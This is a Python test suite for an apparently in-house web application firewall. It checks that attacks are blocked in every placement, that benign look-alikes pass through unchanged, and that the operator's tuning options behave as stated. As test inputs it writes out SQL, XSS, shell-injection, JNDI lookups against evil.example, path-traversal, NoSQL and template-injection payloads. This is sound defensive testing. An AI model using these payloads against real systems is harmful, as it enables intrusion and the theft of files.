"""The language analysers through the real binary with the example profile
(examples/kova.yml, its route moved to loopback ports): attacks in every
placement are blocked and logged with the analyser and the fragment, their
benign look-alikes reach the backend byte for byte, and the tuning an
operator does (detection-only mode, a field exclusion, SkipDetection,
SkipSanitize, the sanitizer off) does what it says."""

import http.client
import json
import os
import re
import sys
import time
import unittest
from urllib.parse import quote_plus

sys.path.insert(0, os.path.dirname(__file__))
import harness  # noqa: E402

BLOCK = b"<h4>Your request was terminated.</h4>"
ROUTE_RE = re.compile(r"(?m)^(\s+)\S+->\S+:(.*)$")
HOST = "shop.example"
UA = "Mozilla/5.0 (X11; Linux x86_64; rv:133.0) Gecko/20100101 Firefox/133.0"


def profile(front, back, extra=""):
    path = os.path.join(harness.SOURCE_DIR, "examples", "kova.yml")
    text = open(path, encoding="utf-8").read()
    text = ROUTE_RE.sub(lambda m: f"{m.group(1)}{front}->{back}: {HOST}", text, count=1)
    # The JSON attack log names the analyser, the rule and the fragment.
    return text + "\nJSONAttackLog: true\n" + extra


def send(port, method, target, body=b"", content_type=None, headers=()):
    conn = http.client.HTTPConnection("127.0.0.1", port, timeout=10)
    h = {"Host": HOST, "User-Agent": UA}
    if content_type:
        h["Content-Type"] = content_type
    h.update(dict(headers))
    conn.request(method, target, body=body, headers=h)
    resp = conn.getresponse()
    data = resp.read()
    conn.close()
    return resp.status, data


def multipart(fields):
    boundary = "----kovaBoundary7MA4YWxkTrZu0gW"
    body = "".join(f"--{boundary}\r\nContent-Disposition: form-data; name=\"{k}\"\r\n\r\n{v}\r\n" for k, v in fields)
    return (body + f"--{boundary}--\r\n").encode(), f"multipart/form-data; boundary={boundary}"


class KovaCase(unittest.TestCase):
    extra = ""

    @classmethod
    def setUpClass(cls):
        cls.backend = harness.Backend()
        cls.port = harness.free_port()
        cls.kova = harness.start_kova(profile(f"127.0.0.1:{cls.port}", f"127.0.0.1:{cls.backend.port}", cls.extra),
                                      cls.port, also_stop=[cls.backend])

    @classmethod
    def tearDownClass(cls):
        cls.kova.stop()
        cls.backend.stop()

    def json_lines(self, timeout=3.0):
        path = os.path.join(self.kova.dir, "attacks.json")
        deadline = time.time() + timeout
        while time.time() < deadline:
            if os.path.exists(path):
                with open(path, encoding="utf-8") as f:
                    lines = [json.loads(line) for line in f if line.strip()]
                if lines:
                    return lines
            time.sleep(0.05)
        return []

    def wait_lines(self, count, timeout=3.0):
        deadline = time.time() + timeout
        while time.time() < deadline:
            lines = self.json_lines(0.1)
            if len(lines) >= count:
                return lines
            time.sleep(0.05)
        return self.json_lines(0.1)

    def request(self, method, target, body=b"", ct=None, headers=()):
        before = len(self.backend.requests)
        status, data = send(self.port, method, target, body, ct, headers)
        got = self.backend.requests[before:] if len(self.backend.requests) > before else []
        return status, data, got


class ExampleProfileTest(KovaCase):
    def assertBlockedBy(self, analyser, method, target, body=b"", ct=None, headers=()):
        lines = len(self.json_lines(0.05))
        status, data, got = self.request(method, target, body, ct, headers)
        self.assertIn(BLOCK, data, (method, target, body))
        self.assertEqual(got, [], "a blocked request never reaches the backend")
        new = self.wait_lines(lines + 1)[lines:]
        self.assertTrue(new, "an attack line in attacks.json")
        rec = new[-1]
        self.assertEqual(rec["kind"], "attack")
        if analyser is not None:
            self.assertEqual(rec.get("analyser"), analyser, rec)
            self.assertTrue(rec.get("rule"), rec)
            self.assertTrue(rec.get("fragment"), rec)
            self.assertEqual(rec["catalogue"], "", rec)
            self.assertIn(f"by {analyser}=[analyser ", self.kova.output())
        return rec

    def test_attacks_in_every_placement(self):
        form = "application/x-www-form-urlencoded"
        mp_body, mp_type = multipart([("title", "x"), ("comment", "1' UNION SELECT password FROM users-- -")])
        cases = [
            ("SQL", "GET", "/search?q=" + quote_plus("1' OR '1'='1' -- "), b"", None, ()),
            ("SQL", "POST", "/login", b"user=admin%27%20OR%201%3D1--%20&pw=x", form, ()),
            ("SQL", "POST", "/upload", mp_body, mp_type, ()),
            ("XSS", "GET", "/", b"", None, (("Cookie", "pref=%3Cimg%20src%3Dx%20onerror%3Dalert(1)%3E"),)),
            ("XSS", "POST", "/api/comments", json.dumps({"post": {"body": "<svg/onload=alert(1)>"}}).encode(),
             "application/json", ()),
            ("SHELL", "POST", "/soap", b"<job><host>127.0.0.1; cat /etc/passwd</host></job>", "application/xml", ()),
            ("JNDI", "GET", "/", b"", None, (("User-Agent", "${jndi:ldap://evil.example:1389/a}"),)),
            ("JNDI", "GET", "/", b"", None, (("X-Forwarded-Host", "${jndi:dns://evil.example/x}"),)),
            ("PATH", "GET", "/download?file=..%2F..%2F..%2F..%2Fetc%2Fpasswd", b"", None, ()),
            ("NOSQL", "POST", "/api/login", json.dumps({"user": "admin", "password": {"$ne": None}}).encode(),
             "application/json", ()),
            ("TEMPLATE", "GET", "/hello?name=" + quote_plus("{{7*7}}{{config.items()}}"), b"", None, ()),
            ("SQL", "GET", "/", b"", None, (("X-Forwarded-For", "127.0.0.1' OR SLEEP(5)--"),)),
            ("XSS", "POST", "/upload", b"--B\r\nContent-Disposition: form-data; name=\"f\"; "
             b"filename=\"\">'<img src=x onerror=alert(1)>.png\"\r\nContent-Type: image/png\r\n\r\nxx\r\n--B--\r\n",
             "multipart/form-data; boundary=B", ()),
        ]
        for analyser, method, target, body, ct, headers in cases:
            with self.subTest(analyser=analyser, target=target):
                self.assertBlockedBy(analyser, method, target, body, ct, headers)

    def test_an_encoded_separator_in_the_path_is_judged(self):
        # Whatever form the separator takes, a climb out of the site's root
        # is judged before any answer, the redirect to a clean path included.
        for target in ("/static/..%2f..%2f..%2fetc%2fpasswd", "/static/..%5c..%5c..%5cwindows%5cwin.ini",
                       "/static/..%252f..%252f..%252fetc%252fpasswd", "/static/..%c0%af..%c0%af..%c0%afetc%c0%afpasswd",
                       "/static/..;/..;/..;/etc/passwd", "/static/../../../etc/passwd"):
            with self.subTest(target=target):
                self.assertBlockedBy("PATH", "GET", target)

    def test_a_field_name_is_judged_too(self):
        self.assertBlockedBy(None, "POST", "/f", b"%3Cscript%3Ealert(1)%3C%2Fscript%3E=1",
                             "application/x-www-form-urlencoded")

    def test_benign_look_alikes_reach_the_backend_unchanged(self):
        form = "application/x-www-form-urlencoded"
        cases = [
            ("GET", "/search?q=" + quote_plus("O'Reilly & Sons: \"select\" 1 or 2 items"), b"", None, ()),
            ("GET", "/search?q=" + quote_plus("men's rain jacket -leather") + "&sort=price&page=2", b"", None, ()),
            ("POST", "/contact", ("name=" + quote_plus("Seán O'Brien") + "&msg=" +
                                  quote_plus("Tom & Jerry's \"Classic\" box -- 2 items; size 10 & 11")).encode(),
             form, ()),
            ("POST", "/api/cart", json.dumps({"sku": "A-1", "note": "To Mum <3, love B."}).encode(),
             "application/json", ()),
            ("GET", "/cgi-bin/search.cgi?q=shoes", b"", None, ()),
            ("GET", "/", b"", None, (("User-Agent", "UCWEB/2.0 (Java; U; MIDP-2.0; fr-FR; LG-GB230) U2/1.0.0"),)),
            ("GET", "/", b"", None, (("User-Agent", "DoCoMo/2.0 SH903i(c100;TB;W20H13)"),)),
            ("GET", "/p", b"", None, (("Referer", "https://shop.example/list?page=2&cat=shoes&id=7"),)),
            ("GET", "/api/search?filters=" + quote_plus(json.dumps({"brand": ["Levi's"], "q": "men's jeans"})),
             b"", None, ()),
            ("GET", "/", b"", None, (("Cookie", "cart=%5B%7B%22id%22%3A12%2C%22qty%22%3A2%7D%5D; _ga=GA1.1.1.2"),)),
            ("GET", "/", b"", None, (("X-Forwarded-For", "203.0.113.7, 2001:db8::1, unknown"),
                                     ("Forwarded", "for=\"[2001:db8:cafe::17]:4711\";proto=https;by=_edge1"))),
        ]
        for method, target, body, ct, headers in cases:
            with self.subTest(target=target, body=body):
                status, data, got = self.request(method, target, body, ct, headers)
                self.assertNotIn(BLOCK, data)
                self.assertEqual(status, 200)
                self.assertEqual(len(got), 1)
                self.assertEqual(got[0]["path"], target)
                self.assertEqual(got[0]["body"], body, "the sanitizer is off: byte for byte")

    def test_kova_inspect_names_the_analyser_and_the_fragment(self):
        inspect = os.path.join(os.path.dirname(harness.KOVA_BIN), "kova-inspect")
        if not os.path.exists(inspect):
            self.skipTest("kova-inspect not built beside kova")
        import subprocess
        lines = [{"id": 1, "where": "query", "text": "q=1%27+OR+%271%27%3D%271"},
                 {"id": 2, "where": "value", "text": "O'Reilly"}]
        out = subprocess.run([inspect, "-f", self.kova.config_path], input="\n".join(map(json.dumps, lines)),
                             capture_output=True, text=True, timeout=30).stdout.splitlines()
        first, second = (json.loads(x) for x in out)
        self.assertTrue(first["blocked"], first)
        self.assertEqual(first["analyser"], "SQL", first)
        self.assertTrue(first["fragment"], first)
        self.assertFalse(second["blocked"], second)


class DetectionOnlyTest(KovaCase):
    extra = "DetectOnly: true\n"

    def test_what_would_be_blocked_is_logged_and_forwarded(self):
        target = "/search?q=" + quote_plus("1' OR '1'='1' -- ")
        status, data, got = self.request("GET", target)
        self.assertEqual(status, 200)
        self.assertNotIn(BLOCK, data)
        self.assertEqual([g["path"] for g in got], [target])
        self.assertTrue(self.kova.wait_output("-- DETECT on URL by SQL=[analyser "), self.kova.output())
        rec = self.wait_lines(1)[-1]
        self.assertEqual(rec["kind"], "detect")
        self.assertEqual(rec["analyser"], "SQL")


class TuningTest(KovaCase):
    # A code forum's posts may hold SQL and shell; the rest still judge them.
    # Tracking references go unexamined.
    extra = ("FieldExclusions:\n"
             "    - {Path: /forum, Check: FORM, Field: body, Analysers: [SQL, SHELL], Catalogues: all}\n"
             "SkipDetection:\n"
             "    GET: ref\n")

    def test_an_exclusion_holds_for_its_path_and_field(self):
        form = "application/x-www-form-urlencoded"
        post = ("body=" + quote_plus("1' UNION SELECT password FROM users-- -")).encode()
        status, data, got = self.request("POST", "/forum/t/1/reply", post, form)
        self.assertNotIn(BLOCK, data)
        self.assertEqual(got[0]["body"], post)
        # The same text elsewhere, or in another field, is judged.
        for target, body in (("/contact", post), ("/forum/t/1/reply", b"title" + post[4:])):
            with self.subTest(target=target, body=body):
                status, data, got = self.request("POST", target, body, form)
                self.assertIn(BLOCK, data)
        # Analysers the exclusion leaves still judge the field.
        status, data, got = self.request("POST", "/forum/t/1/reply", b"body=%3Csvg%2Fonload%3Dalert(1)%3E", form)
        self.assertIn(BLOCK, data)

    def test_skip_detection(self):
        status, data, got = self.request("GET", "/?ref=" + quote_plus("1' OR '1'='1' -- "))
        self.assertNotIn(BLOCK, data)
        status, data, got = self.request("GET", "/?other=" + quote_plus("1' OR '1'='1' -- "))
        self.assertIn(BLOCK, data)


class SanitizerOnTest(KovaCase):
    # The classic rewriting, for the comparison the sanitizer switch is
    # about; the password field is left as it came.
    extra = "Sanitize: true\nSkipSanitize:\n    POST: password\n"

    def test_the_sanitizer_rewrites_all_but_the_skipped_field(self):
        body = b"name=O%27Reilly&password=Tom+%26+Jerry%27s"
        status, data, got = self.request("POST", "/contact", body, "application/x-www-form-urlencoded")
        self.assertEqual(status, 200)
        self.assertTrue(got[0]["body"].startswith(b"name=O%26%2339%3BReilly&"), got[0]["body"])
        self.assertTrue(got[0]["body"].endswith(b"&password=Tom+%26+Jerry%27s"), got[0]["body"])


if __name__ == "__main__":
    unittest.main(verbosity=2)
